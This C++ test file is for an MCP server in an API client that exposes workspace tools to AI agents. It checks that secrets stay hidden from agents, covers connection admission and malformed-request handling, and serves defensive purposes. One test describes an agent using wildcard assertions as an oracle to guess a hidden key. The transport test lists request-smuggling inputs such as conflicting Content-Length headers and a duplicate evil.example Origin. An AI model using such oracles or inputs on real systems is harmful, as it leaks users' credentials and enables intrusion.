// A GraphQL variable under a plain name that holds a saved secret as JSON writes it ("\/",
// "\u00e4"): the agent reads the request with it hidden.
TEST(McpAgentsRead, AGraphqlVariableHoldingASavedSecretInAnySpellingIsHidden) {
  Recorder home;
  json ws = echo_workspace(home.base());
  const std::string escaped = R"({"p": "Zq8+Kp2\/Vw9=Lr4 Tx6N\u00e4\u20AC", "first": 10})";
  ws["collections"][0]["requests"].push_back(
      {{"id", "e5"}, {"name", "Graph"}, {"method", "POST"}, {"url", "{{baseUrl}}/graphql"}, {"params", json::array()},
       {"headers", json::array()}, {"body", {{"type", "graphql"}, {"query", "query($p: String) { me }"}, {"variables", escaped}}},
       {"auth", {{"type", "none"}}}});
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, ws);
  e.set_access("write");
  const std::string text = answer_text(e, "get_request", {{"request", "Graph"}});
  const json shown = json::parse(text)["request"];
  EXPECT_EQ(shown["body"]["variables"], R"({"p": "<hidden>", "first": 10})") << text;
}

// A URL under a name the rule calls secret ("tokenBase", "authBase") is not a secret for its
// name alone: agents see where requests go, and only its credential parts are hidden.
TEST(McpAgentsRead, AUrlUnderASecretNameShowsAllButItsCredentials) {
  Recorder home;
  json ws = shop_workspace(home.base());
  ws["collections"][0]["variables"].push_back({{"key", "tokenBase"}, {"value", "https://ann:Pw-77x@auth.test/v1"}, {"enabled", true}});
  ws["collections"][0]["requests"][0]["url"] = "{{authBase}}/orders";
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, ws);
  e.set_access("write");
  const json vars = json::parse(answer_text(e, "list_collections", json::object()))["collections"][0]["variables"];
  EXPECT_EQ(vars["authBase"], home.base());
  EXPECT_EQ(vars["tokenBase"], "https://ann:<hidden>@auth.test/v1");
  const std::string run = answer_text(e, "run_collection", {{"collection", "Shop"}});
  EXPECT_NE(run.find("List — GET " + home.base() + "/orders"), std::string::npos) << run;
  EXPECT_EQ(run.find("<hidden>/orders"), std::string::npos) << run;
  const std::string sent = answer_text(e, "send_request", {{"request", "List"}});
  EXPECT_NE(sent.find("GET " + home.base() + "/orders"), std::string::npos) << sent;
}

// The history holds what a send resolved: a saved secret percent-encoded in the URL it went to.
TEST(McpAgentsRead, HistoryShowsNoSavedSecretInTheSpellingASendWroteIt) {
  Recorder home;
  json ws = echo_workspace(home.base());
  const json sent = {{"id", "x1"}, {"name", ""}, {"method", "GET"},
                     {"url", home.base() + "/reflect/raw?k=Zq8%2BKp2%2FVw9%3DLr4%20Tx6N%C3%A4%E2%82%AC&page=2"},
                     {"params", json::array()}, {"headers", json::array()}, {"body", {{"type", "none"}}}, {"auth", {{"type", "none"}}}};
  ws["history"] = json::array({{{"id", "h1"}, {"at", 1}, {"request", sent}, {"status", 404}, {"timeMs", 3}}});
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, ws);
  const json history = json::parse(answer_text(e, "get_history", json::object()))["history"];
  ASSERT_EQ(history.size(), 1u) << history.dump();
  EXPECT_EQ(history[0]["url"], home.base() + "/reflect/raw?k=<hidden>&page=2");
}

// What two answers hold besides the moment they were made: the numbers before " ms", the trace
// id and the Date header made alike.
std::string without_times(std::string text) {
  for (const std::string_view from : {"trace id ", "\ndate: "}) {
    for (std::size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + from.size())) {
      const std::size_t end = text.find_first_of(from[0] == '\n' ? "\n" : "\n ", at + from.size());
      text.replace(at + from.size(), (end == std::string::npos ? text.size() : end) - at - from.size(), "X");
    }
  }
  std::string out;
  for (std::size_t i = 0; i < text.size(); ++i) {
    if (std::isdigit(static_cast<unsigned char>(text[i]))) {
      std::size_t j = i;
      while (j < text.size() && std::isdigit(static_cast<unsigned char>(text[j]))) ++j;
      if (text.compare(j, 3, " ms") == 0) {
        out += "N";
        i = j - 1;
        continue;
      }
    }
    out += text[i];
  }
  return out;
}

// The oracle: an agent saves a wildcard check on the user's request whose host echoes
// the key (or whose answer is the token the request buys), sends it, and reads the answer. A
// right guess and a wrong one read alike, in send_request and in run_collection.
TEST(McpAgentsRead, AWildcardCheckReadsAlikeForRightAndWrongGuesses) {
  Recorder home;
  Endpoint e(std::chrono::minutes(10));
  mcp::set_workspace_snapshot(e.state, echo_workspace(home.base()));
  e.set_access("write");
  struct Case { const char* id; const char* request; const char* source; const char* path; const char* op; const char* right; const char* wrong; } cases[] = {
      {"e2", "Echo key", "header", "x-echo-key", "matches", "Q7m*", "Zz*"},
      {"e2", "Echo key", "body", "", "contains", "k=Q7mP", "k=Zz"},
      {"e4", "Token", "body", "$.access_token", "matches", "at-Q7m*", "at-Zz*"},
      {"e4", "Token", "body", "$.access_token", "eq", "at-Q7mP2xL9vR4kT8wZ", "at-Q7mP2xL9vR4kT8wY"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.request) + " " + c.path + " " + c.right);
    std::map<std::string, std::vector<std::string>> answers;  // tool -> [right, wrong]
    for (const char* guess : {c.right, c.wrong}) {
      const json check = {{"source", c.source}, {"path", c.path}, {"op", c.op}, {"expected", guess}, {"enabled", true}};
      const std::string saved = answer_text(e, "save_request", {{"collection", "Echo"}, {"id", c.id}, {"assertions", json::array({check})}});
      ASSERT_EQ(saved.find("rror"), std::string::npos) << saved;
      answers["send"].push_back(without_times(answer_text(e, "send_request", {{"request", c.request}})));
      answers["run"].push_back(without_times(answer_text(e, "run_collection", {{"collection", "Echo"}})));
    }
    for (const auto& [tool, pair] : answers) {
      SCOPED_TRACE(tool);
      EXPECT_EQ(pair[0], pair[1]);
      EXPECT_NE(pair[0].find("withheld"), std::string::npos) << pair[0];
      EXPECT_EQ(pair[0].find(kEchoedKey), std::string::npos) << pair[0];
      EXPECT_EQ(pair[0].find("Q7m"), std::string::npos) << pair[0];
    }
  }
}

}  // namespace

namespace {

std::atomic<int> g_task_failures{0};

// An agent that hangs up while its call waits for the user takes the call back as a cancel does:
// the dialog closes, a late Allow leaves nothing for anyone, and nothing is logged.
TEST(McpAnswerWhileWaiting, AnAgentThatHangsUpWithdrawsItsDialogAndLeavesNothingLogged) {
  namespace beast = boost::beast;
  // A hang-up is an ordinary end of a connection: no crash report.
  g_task_failures = 0;
  molvek::util::install_task_hooks({+[](std::exception_ptr) { ++g_task_failures; }, nullptr});
  Endpoint e(std::chrono::minutes(10));
  json asked;
  {
    boost::asio::io_context io;
    beast::tcp_stream stream(io);
    write_tool_call(stream, e, "create_collection", {{"name", "Gone"}});
    asked = e.feed->wait_for([](const json& s) { return !s["pending"].empty(); });
    ASSERT_FALSE(asked.is_null()) << "the call did not ask the user";
  }  // the agent hangs up
  EXPECT_TRUE(e.holds_within([&] { return e.state.pending.empty(); }, std::chrono::seconds(20)))
      << "the dialog stayed after its agent hung up";
  EXPECT_EQ(e.command("mcp_answer", {{"id", asked["pending"][0]["id"]}, {"allow", true}}), "ok null");
  EXPECT_EQ(e.collections(), 0u);
  {
    std::lock_guard lock(e.state.mutex);
    EXPECT_TRUE(e.state.pending.empty());
    EXPECT_TRUE(e.state.grants.empty()) << "an Allow for a call nobody waits for was kept";
    EXPECT_TRUE(e.state.activity.empty());
  }
  e.state.server->drain(std::chrono::seconds(5));
  EXPECT_EQ(g_task_failures.load(), 0) << "the hang-up was reported as a crash";
  molvek::util::install_task_hooks({});
}

TEST(McpBridgeRecord, TheServerWritesDownItsSocketOwnerOnlyAndTakesItAway) {
  Endpoint e(std::chrono::seconds(1));
  const auto record = std::filesystem::path(e.dir.path) / std::string(mcp::server::kBridgeRecordName);
  struct stat st {};
  ASSERT_EQ(::stat(record.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
  EXPECT_EQ(mcp::server::recorded_bridge_socket(e.dir.path), *e.state.socket_override);
  // A record someone else could have written names nothing.
  ::chmod(record.c_str(), 0620);
  EXPECT_EQ(mcp::server::recorded_bridge_socket(e.dir.path), std::nullopt);
  ::chmod(record.c_str(), 0600);
  e.stop();
  EXPECT_FALSE(std::filesystem::exists(record));
  EXPECT_EQ(mcp::server::recorded_bridge_socket(e.dir.path), std::nullopt);
}

// --- Places for connections, on an injected clock ---

/// `n` connections admitted at `t0` (over TCP they show the token), each with a request answered
/// at t0 + 10 ms but connection 3, answered at t0 (the idlest), and 5, busy with a request from
/// t0 + 20 ms on. The next id.
std::uint64_t fill_with_answered(mcp::server::Admission& admission, std::size_t n, bool tcp, mcp::Clock::time_point t0) {
  for (std::uint64_t id = 0; id < n; ++id) {
    EXPECT_TRUE(admission.admit(id, tcp, t0).admitted());
    if (tcp) {
      EXPECT_TRUE(admission.token_shown(id, t0).empty());
    }
    EXPECT_TRUE(admission.heard(id, t0));
    admission.answered(id, t0 + std::chrono::milliseconds(id == 3 ? 0 : 10));
  }
  EXPECT_TRUE(admission.heard(5, t0 + std::chrono::milliseconds(20)));
  return n;
}

// On the bridge's socket, at its cap the connection idle longest makes room once it was idle a
// moment; one busy with a request never does, and one whose place was taken is told so when its
// request arrives.
TEST(McpAdmission, AtTheBridgesCapTheIdlestMakesRoomAndABusyOneNever) {
  using mcp::server::Admission;
  const auto t0 = mcp::Clock::time_point{} + std::chrono::hours(1);
  const auto grace = mcp::server::kSilentGrace;
  const std::size_t limit = mcp::server::kBridgeConnectionLimit;
  Admission admission;
  std::uint64_t id = fill_with_answered(admission, limit, false, t0);
  auto early = admission.admit(id++, false, t0 + grace / 2);
  EXPECT_EQ(early.verdict, Admission::Verdict::busy) << "idle only a moment: kept";
  auto later = admission.admit(id++, false, t0 + 2 * grace);
  ASSERT_TRUE(later.admitted());
  EXPECT_EQ(later.evicted, std::vector<std::uint64_t>{3});
  EXPECT_TRUE(admission.evicted(3));
  EXPECT_FALSE(admission.heard(3, t0 + 2 * grace)) << "its next request is refused unread";
  // Every other one busy with a request: nobody makes room.
  for (std::uint64_t busy = 0; busy < id; ++busy) (void)admission.heard(busy, t0 + 2 * grace);
  EXPECT_EQ(admission.admit(id++, false, t0 + 10 * grace).verdict, Admission::Verdict::busy);
  EXPECT_FALSE(admission.evicted(5));
  admission.release(5);
  EXPECT_TRUE(admission.admit(id++, false, t0 + 10 * grace).admitted()) << "a released place is free";
  admission.stop();
  EXPECT_EQ(admission.admit(id++, false, t0 + 10 * grace).verdict, Admission::Verdict::stopped);
}

// Over TCP, connections that showed the token are never closed for a newcomer, idle or busy: with
// every place theirs, newcomers get the reserve's places past the cap for their heads; one that
// shows the token there takes the place of the one that showed it idle longest, once that was
// idle a moment. With the reserve full of strangers, the next newcomer waits for the oldest
// one's grace, and takes its place then; one whose place was taken is told so.
TEST(McpAdmission, OverTcpNoNewcomerTakesThePlaceOfOneThatShowedTheToken) {
  using mcp::server::Admission;
  using mcp::server::kHeadReserve;
  const auto t0 = mcp::Clock::time_point{} + std::chrono::hours(1);
  const auto grace = mcp::server::kSilentGrace;
  const std::size_t limit = mcp::server::kConnectionLimit;
  Admission admission;
  std::uint64_t id = fill_with_answered(admission, limit, true, t0);
  const auto later = t0 + 2 * grace;
  EXPECT_EQ(admission.room_at(later), std::nullopt);
  const std::uint64_t agent = id++;
  auto shown = admission.admit(agent, true, later);
  ASSERT_TRUE(shown.admitted());
  EXPECT_TRUE(shown.evicted.empty()) << "a newcomer closed a connection that showed the token";
  EXPECT_EQ(admission.token_shown(agent, later), std::vector<std::uint64_t>{3});
  EXPECT_TRUE(admission.evicted(3));
  EXPECT_FALSE(admission.heard(3, later)) << "its next request is refused unread";
  EXPECT_TRUE(admission.heard(agent, later));
  // Strangers fill the reserve; none of them closes anything.
  std::vector<std::uint64_t> strangers;
  for (std::size_t i = 0; i < kHeadReserve; ++i) {
    strangers.push_back(id);
    auto d = admission.admit(id++, true, later + std::chrono::milliseconds(i));
    ASSERT_TRUE(d.admitted()) << "reserve place " << i;
    EXPECT_TRUE(d.evicted.empty());
  }
  // Full: the next one waits for the oldest stranger's grace, and is refused if it comes before.
  EXPECT_EQ(admission.room_at(later + grace / 2), later + grace);
  EXPECT_EQ(admission.admit(id++, true, later + grace / 2).verdict, Admission::Verdict::busy);
  EXPECT_EQ(admission.room_at(later + grace), std::nullopt);
  auto after = admission.admit(id++, true, later + grace);
  ASSERT_TRUE(after.admitted());
  EXPECT_EQ(after.evicted, std::vector<std::uint64_t>{strangers.front()});
  for (std::uint64_t kept = 0; kept < limit; ++kept) {
    if (kept != 3) {
      EXPECT_FALSE(admission.evicted(kept)) << kept;
    }
  }
  admission.stop();
  EXPECT_EQ(admission.admit(id++, true, later + 10 * grace).verdict, Admission::Verdict::stopped);
}

// A stranger's request head keeps it a stranger: it never holds its place against an agent, at
// the TCP cap nor past the strangers' own bound, while one that showed the token and is busy does.
TEST(McpAdmission, AStrangerWithARequestStaysEvictable) {
  using mcp::server::Admission;
  const auto t0 = mcp::Clock::time_point{} + std::chrono::hours(1);
  const auto later = t0 + 2 * mcp::server::kStrangerGrace;
  struct Case {
    const char* name;
    std::size_t strangers;  // the rest of the cap's places are busy agents
  } cases[] = {{"at the connection cap", mcp::server::kConnectionLimit},
               {"past the strangers' bound", mcp::server::kTokenlessLimit},
               {"one stranger among busy agents", 1}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Admission admission;
    std::uint64_t id = 0;
    for (; id < mcp::server::kConnectionLimit; ++id) {
      ASSERT_TRUE(admission.admit(id, true, t0).admitted());
      if (id >= c.strangers) admission.token_shown(id, t0);
      ASSERT_TRUE(admission.heard(id, t0));
    }
    auto agent = admission.admit(id, true, later);
    ASSERT_TRUE(agent.admitted()) << "strangers with a request kept every place";
    ASSERT_EQ(agent.evicted.size(), c.strangers >= mcp::server::kTokenlessLimit ? c.strangers - mcp::server::kTokenlessLimit + 1 : 1u);
    for (auto gone : agent.evicted) EXPECT_LT(gone, c.strangers) << "a busy agent made room";
  }
}

// A client's burst of new connections that a busy machine has not heard for a moment keeps its
// places below the cap: past the strangers' bound only those silent for the strangers' longer
// grace make room, the oldest first; at the cap the oldest stranger does once it had its grace,
// and until then no newcomer is taken in (room_at says when one can be).
TEST(McpAdmission, ABurstNotHeardYetKeepsItsPlacesBelowTheCap) {
  using mcp::server::Admission;
  using mcp::server::kSilentGrace;
  using mcp::server::kStrangerGrace;
  using mcp::server::kTokenlessLimit;
  const auto t0 = mcp::Clock::time_point{} + std::chrono::hours(1);
  struct Case {
    const char* name;
    std::size_t open;  // silent strangers opened at t0
    mcp::Clock::duration after;
    bool admitted;
    std::size_t evicted;
  } cases[] = {
      {"a burst, a moment later", 63, 2 * kSilentGrace, true, 0},
      {"a burst, just within the strangers' grace", 63, kStrangerGrace - std::chrono::milliseconds(1), true, 0},
      {"silent past the strangers' grace", 63, kStrangerGrace, true, 63 - kTokenlessLimit + 1},
      {"at the cap, a moment later", mcp::server::kConnectionLimit, 2 * kSilentGrace, true, 1},
      {"at the cap, as the grace ends", mcp::server::kConnectionLimit, kSilentGrace, true, 1},
      // A process that reopens what it is made to close holds the places with young strangers
      // only: the newcomer waits its turn, and every stranger, an agent's newcomer among them,
      // keeps the grace for its head.
      {"at the cap, strangers opened just now", mcp::server::kConnectionLimit, std::chrono::milliseconds(1), false, 0},
      {"at the cap, strangers opened at once with it", mcp::server::kConnectionLimit, mcp::Clock::duration::zero(), false, 0},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Admission admission;
    std::uint64_t id = 0;
    for (; id < c.open; ++id) ASSERT_TRUE(admission.admit(id, true, t0).admitted());
    const auto now = t0 + c.after;
    if (c.admitted) EXPECT_EQ(admission.room_at(now), std::nullopt);
    else EXPECT_EQ(admission.room_at(now), t0 + kSilentGrace);
    auto next = admission.admit(id, true, now);
    ASSERT_EQ(next.admitted(), c.admitted);
    ASSERT_EQ(next.evicted.size(), c.evicted);
    for (std::size_t i = 0; i < next.evicted.size(); ++i) EXPECT_EQ(next.evicted[i], i) << "not the oldest first";
    for (std::uint64_t kept = c.evicted; kept < c.open; ++kept) EXPECT_TRUE(admission.heard(kept, now));
  }
}

// At the cap with strangers heard of a moment ago in every other place, an agent's connection
// keeps its place, idle or busy: the newcomer waits for the oldest stranger's grace and then
// takes that one's place.
TEST(McpAdmission, AtTheCapYoungStrangersGiveWayAndAgentsKeepTheirPlaces) {
  using mcp::server::Admission;
  using mcp::server::kConnectionLimit;
  using mcp::server::kSilentGrace;
  const auto t0 = mcp::Clock::time_point{} + std::chrono::hours(1);
  for (bool idleAgent : {true, false}) {
    SCOPED_TRACE(idleAgent ? "an agent's connection idle a while" : "an agent's connection busy");
    Admission admission;
    ASSERT_TRUE(admission.admit(0, true, t0).admitted());
    admission.token_shown(0, t0);
    ASSERT_TRUE(admission.heard(0, t0));
    if (idleAgent) admission.answered(0, t0);
    const auto young = t0 + 2 * kSilentGrace;
    for (std::uint64_t id = 1; id < kConnectionLimit; ++id) ASSERT_TRUE(admission.admit(id, true, young).admitted());
    EXPECT_EQ(admission.room_at(young + std::chrono::milliseconds(1)), young + kSilentGrace);
    EXPECT_EQ(admission.admit(kConnectionLimit, true, young + std::chrono::milliseconds(1)).verdict,
              Admission::Verdict::busy);
    auto next = admission.admit(kConnectionLimit + 1, true, young + kSilentGrace);
    ASSERT_TRUE(next.admitted());
    EXPECT_EQ(next.evicted, std::vector<std::uint64_t>{1});
    EXPECT_FALSE(admission.evicted(0));
  }
}

// At the cap, the place the listener's look for room found is the next newcomer's, even when a
// busy machine reads that stranger's head between the look and the accept; one that showed the
// token meanwhile keeps it.
TEST(McpAdmission, ThePlaceALookForRoomFoundGoesToTheNextNewcomer) {
  using mcp::server::Admission;
  using mcp::server::kConnectionLimit;
  using mcp::server::kSilentGrace;
  const auto t0 = mcp::Clock::time_point{} + std::chrono::hours(1);
  for (bool shown : {false, true}) {
    SCOPED_TRACE(shown ? "it showed the token meanwhile" : "its head came meanwhile");
    Admission admission;
    for (std::uint64_t id = 0; id < kConnectionLimit; ++id) ASSERT_TRUE(admission.admit(id, true, t0).admitted());
    const auto look = t0 + kSilentGrace;
    ASSERT_EQ(admission.room_at(look), std::nullopt);
    // The oldest stranger, the one found, and every other one heard before the accept.
    for (std::uint64_t id = 0; id < kConnectionLimit; ++id) ASSERT_TRUE(admission.heard(id, look));
    if (shown) admission.token_shown(0, look);
    auto next = admission.admit(kConnectionLimit, true, look + std::chrono::milliseconds(1));
    if (shown) {
      EXPECT_EQ(next.verdict, Admission::Verdict::busy);
      EXPECT_FALSE(admission.evicted(0)) << "a connection that showed the token made room";
    } else {
      ASSERT_TRUE(next.admitted());
      EXPECT_EQ(next.evicted, std::vector<std::uint64_t>{0});
    }
    // The promise is for one newcomer only.
    EXPECT_EQ(admission.admit(kConnectionLimit + 1, true, look + std::chrono::milliseconds(2)).verdict,
              Admission::Verdict::busy);
  }
}

// At the cap, a stranger whose request waits unread in its socket (its session not run yet on
// a busy machine) is not taken for silent: a younger silent one gives way first, and it goes
// only once that bound is over.
TEST(McpAdmission, AStrangerWhoseHeadWaitsUnreadIsNotTakenForSilent) {
  using mcp::server::Admission;
  using mcp::server::kConnectionLimit;
  using mcp::server::kSilentGrace;
  using mcp::server::kStrangerGrace;
  int ends[2];
  ASSERT_EQ(::socketpair(AF_UNIX, SOCK_STREAM, 0, ends), 0);
  ASSERT_EQ(::write(ends[1], "POST /mcp HTTP/1.1\r\n", 20), 20);
  const auto t0 = mcp::Clock::time_point{} + std::chrono::hours(1);
  Admission admission;
  ASSERT_TRUE(admission.admit(0, true, t0, ends[0]).admitted());
  for (std::uint64_t id = 1; id < kConnectionLimit; ++id) ASSERT_TRUE(admission.admit(id, true, t0).admitted());
  auto next = admission.admit(kConnectionLimit, true, t0 + kSilentGrace);
  ASSERT_TRUE(next.admitted());
  EXPECT_EQ(next.evicted, std::vector<std::uint64_t>{1});
  auto later = admission.admit(kConnectionLimit + 1, true, t0 + kStrangerGrace);
  ASSERT_TRUE(later.admitted());
  // Past that bound every silent stranger may go, this one first.
  ASSERT_FALSE(later.evicted.empty());
  EXPECT_EQ(later.evicted.front(), 0u);
  ::close(ends[0]);
  ::close(ends[1]);
}

// --- Floods past the connection caps ---


// Past the budget, the writers whose peers took nothing for the grace end, the longest stalled
// first and only as many as bring the answers back within it; one whose peer took some lately,
// one picked already and one whose answer was written are never picked.
TEST(McpOutbox, PastTheBudgetTheLongestStalledWritersEnd) {
  using mcp::server::Outbox;
  const auto t0 = mcp::Clock::time_point{} + std::chrono::hours(1);
  const std::chrono::milliseconds grace{1000};
  constexpr std::size_t kMiB = 1024 * 1024;
  Outbox box;
  const auto a1 = box.begin(1, 30 * kMiB, t0);
  const auto a2 = box.begin(2, 30 * kMiB, t0 + std::chrono::milliseconds(100));
  box.begin(3, 30 * kMiB, t0 + std::chrono::milliseconds(200));
  box.begin(4, 30 * kMiB, t0);
  box.took(4, t0 + 2 * grace);  // its peer reads
  EXPECT_EQ(box.held(), 120 * kMiB);
  EXPECT_TRUE(box.stalled(t0 + grace / 2, grace, 64 * kMiB).empty()) << "nobody stalled for the grace yet";
  EXPECT_TRUE(box.stalled(t0 + 3 * grace, grace, 200 * kMiB).empty()) << "within the budget";
  auto first = box.stalled(t0 + 2 * grace, grace, 64 * kMiB);
  ASSERT_EQ(first.size(), 2u);
  EXPECT_EQ(first[0].connection, 1u);
  EXPECT_EQ(first[0].answer, a1);
  EXPECT_EQ(first[1].connection, 2u);
  EXPECT_EQ(first[1].answer, a2);
  EXPECT_TRUE(box.stalled(t0 + 2 * grace, grace, 64 * kMiB).empty()) << "the picked ones count as ending";
  box.end(1);
  box.end(2);
  EXPECT_EQ(box.held(), 60 * kMiB);
  box.end(3);
  EXPECT_TRUE(box.stalled(t0 + 10 * grace, grace, 0).size() == 1) << "only the one still writing";
  box.end(4);
  EXPECT_EQ(box.held(), 0u);
}


// Arguments of the wrong type are refused before anything is done: nothing reaches the peer and
// nothing is saved, and the agent reads which argument is wrong. Arguments that are no object
// are invalid params.
TEST(McpArguments, WrongTypesAreRefusedAndNothingIsSentOrSaved) {
  Recorder peer;
  Endpoint e(std::chrono::seconds(1));
  mcp::set_workspace_snapshot(e.state, shop_workspace(peer.base()));
  e.set_access("write");
  const std::string url = peer.base() + "/typed";
  struct Case {
    const char* name;
    const char* tool;
    json args;
    const char* argument;
  } cases[] = {
      {"method as a list", "send_request", {{"method", {"DELETE"}}, {"url", url}}, "method"},
      {"body as an object", "send_request", {{"method", "POST"}, {"url", url}, {"body", {{"a", 1}}}}, "body"},
      {"headers as a list", "send_request", {{"url", url}, {"headers", {"X-A: 1"}}}, "headers"},
      {"a header value as a number", "send_request", {{"url", url}, {"headers", {{"X-A", 1}}}}, "headers"},
      {"url as a number", "send_request", {{"url", 42}}, "url"},
      {"url as a list", "send_request", {{"url", {url}}}, "url"},
      {"a saved request's method as a number", "save_request", {{"collection", "Shop"}, {"name", "N"}, {"method", 42}, {"url", url}}, "method"},
      {"a saved request's body as an object", "save_request", {{"collection", "Shop"}, {"name", "N"}, {"url", url}, {"body", {{"a", 1}}}}, "body"},
      {"method as null", "send_request", {{"method", nullptr}, {"url", url}}, "method"},
      {"a saved request's method as null", "save_request", {{"collection", "Shop"}, {"name", "N"}, {"method", nullptr}, {"url", url}}, "method"},
      {"a misspelt method", "send_request", {{"metod", "DELETE"}, {"url", url}}, "metod"},
      {"a misspelt name of a saved request", "save_request", {{"collection", "Shop"}, {"nmae", "N"}, {"url", url}}, "nmae"},
  };
  const json before = (*mcp::workspace_snapshot(e.state))->value()["collections"];
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto call = e.call_tool(c.tool, c.args);
    const json result = e.result(call);
    EXPECT_EQ(result["isError"], true);
    EXPECT_NE(result["content"][0]["text"].get<std::string>().find(std::string("`") + c.argument + "`"), std::string::npos)
        << result.dump();
  }
  auto bare = std::async(std::launch::async, [&] {
    return post_mcp(e.port, e.token, e.session, {{"jsonrpc", "2.0"}, {"id", 3}, {"method", "tools/call"},
                                                 {"params", {{"name", "send_request"}, {"arguments", url}}}});
  });
  EXPECT_EQ(bare.get().body["error"]["code"], -32602);
  EXPECT_EQ(peer.log(), json::array()) << "a refused call was sent";
  EXPECT_EQ((*mcp::workspace_snapshot(e.state))->value()["collections"], before) << "a refused call saved";
}

/// The status a request written as `bytes` on a connection of its own is answered with; 0 when
/// the connection ended unanswered.
unsigned raw_status(std::uint16_t port, const std::string& bytes) {
  namespace http = boost::beast::http;
  boost::asio::io_context io;
  boost::beast::tcp_stream stream(io);
  stream.connect({boost::asio::ip::make_address_v4("127.0.0.1"), port});
  stream.expires_after(std::chrono::seconds(20));
  boost::system::error_code ec;
  boost::asio::write(stream, boost::asio::buffer(bytes), ec);
  boost::beast::flat_buffer buffer;
  http::response<http::string_body> res;
  http::read(stream, buffer, res, ec);
  return ec ? 0 : res.result_int();
}

// A request that is no HTTP the server could read right is answered so before the connection
// ends, a field the gates read may not be given twice, and a connection whose head has not come
// by the deadline is told so.
TEST(McpTransport, MalformedAndAmbiguousRequestsAreAnswered) {
  Endpoint e(std::chrono::seconds(1));
  const std::string host = "Host: 127.0.0.1:" + std::to_string(e.port) + "\r\n";
  const std::string token = "Authorization: Bearer " + e.token + "\r\n";
  const std::string ping = R"({"jsonrpc":"2.0","id":1,"method":"ping"})";
  const std::string length = "Content-Length: " + std::to_string(ping.size()) + "\r\n";
  const auto post = [&](const std::string& fields) { return "POST /mcp HTTP/1.1\r\n" + host + token + fields + "\r\n" + ping; };
  struct Case {
    const char* name;
    std::string bytes;
    unsigned status;
  } cases[] = {
      {"well-formed", post(length), 200},
      {"a control byte in a field", post(length + "X-Note: a\x01" "b\r\n"), 400},
      {"two lengths that differ", post(length + "Content-Length: 3\r\n"), 400},
      {"a length beside chunked", post(length + "Transfer-Encoding: chunked\r\n"), 400},
      {"a head of 100 KB", post(length + "X-Big: " + std::string(100 * 1024, 'x') + "\r\n"), 431},
      {"two Hosts", post(length + host), 400},
      {"two Origins", post(length + "Origin: http://localhost\r\nOrigin: http://evil.example\r\n"), 400},
      {"two session ids", post(length + "Mcp-Session-Id: " + e.session + "\r\nMcp-Session-Id: other\r\n"), 400},
      {"two Authorizations", post(length + "Authorization: Bearer other\r\n"), 400},
      {"nothing by the head's deadline", "", 408},
      {"half a head by the head's deadline", "POST /mcp HTTP/1.1\r\n" + host + "X-Note: a", 408},
  };
  // At once, so that the rows that wait for the deadline wait together.
  std::vector<std::future<unsigned>> statuses;
  for (const auto& c : cases) statuses.push_back(std::async(std::launch::async, raw_status, e.port, c.bytes));
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    SCOPED_TRACE(cases[i].name);
    EXPECT_EQ(statuses[i].get(), cases[i].status);
  }
}

}  // namespace
